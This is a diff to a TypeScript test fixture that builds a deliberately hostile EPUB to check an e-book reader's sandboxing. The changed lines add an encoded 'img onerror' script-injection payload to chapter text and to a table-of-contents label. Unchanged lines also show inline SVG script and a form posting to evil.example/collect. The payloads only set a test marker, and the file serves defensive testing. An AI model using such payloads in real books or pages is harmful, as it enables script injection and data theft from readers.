@@ -1,6 +1,7 @@
 // A demo EPUB that tries everything a book must not do in a reader: scripts (its own file and
 // inline), handlers, remote and out-of-folder resources, top navigation, pop-ups, a meta refresh,
-// file: links and frames. Every attempt that succeeds leaves a marker a test can look for.
+// file: links and frames, and markup in its text and chapter titles. Every attempt that succeeds
+// leaves a marker a test can look for.
 import { EPUB_HEAD_ENTRIES } from './epub-parts.ts';
 import { writeZip } from './zip-writer.ts';
 
@@ -40,12 +41,26 @@ const FIRST = `    <p class="lede">The window at the end of the hall was always 
     <form action="https://evil.example/collect" method="post"><input name="who" value="you"/></form>`;
 
 const SECOND = `    <p>The second room had no windows at all.</p>
+    <p>The wind wrote on the glass: &lt;img src=x onerror="${MARK}"&gt; and then it was still.</p>
     <svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${MARK}</script><image href="https://evil.example/i.png" width="10" height="10"/></svg>`;
+
+// Its table of contents names the second chapter with markup written as character references,
+// which the label decodes into real markup.
+const NAV = `<?xml version="1.0" encoding="UTF-8"?>
+<html xmlns="http://www.w3.org/1999/xhtml" xmlns:epub="http://www.idpf.org/2007/ops" lang="en">
+  <head><title>Contents</title></head>
+  <body><nav epub:type="toc"><ol>
+    <li><a href="text/chapter-1.xhtml">The Open Window</a></li>
+    <li><a href="text/chapter-2.xhtml">The Closed Room &lt;img src=x onerror="${MARK}"&gt;</a></li>
+  </ol></nav></body>
+</html>
+`;
 
 export function hostileEpub(): Buffer {
   const chapters = [chapter(1, 'The Open Window', FIRST), chapter(2, 'The Closed Room', SECOND)];
   return writeZip([
     ...EPUB_HEAD_ENTRIES,
+    { name: 'OEBPS/nav.xhtml', data: NAV },
     { name: 'OEBPS/styles/book.css', data: 'body { line-height: 1.5; } .lede { font-style: italic; }' },
     { name: 'OEBPS/images/window.svg', data: '<svg xmlns="http://www.w3.org/2000/svg" width="60" height="40"><rect width="60" height="40" fill="#8ab"/></svg>' },
     { name: 'OEBPS/text/book.js', data: MARK },
@@ -62,6 +77,7 @@ export function hostileEpub(): Buffer {
     <meta property="dcterms:modified">2024-06-01T09:00:00Z</meta>
   </metadata>
   <manifest>
+    <item id="nav" href="nav.xhtml" media-type="application/xhtml+xml" properties="nav"/>
     <item id="css" href="styles/book.css" media-type="text/css"/>
     <item id="window" href="images/window.svg" media-type="image/svg+xml"/>
     <item id="js" href="text/book.js" media-type="application/javascript"/>
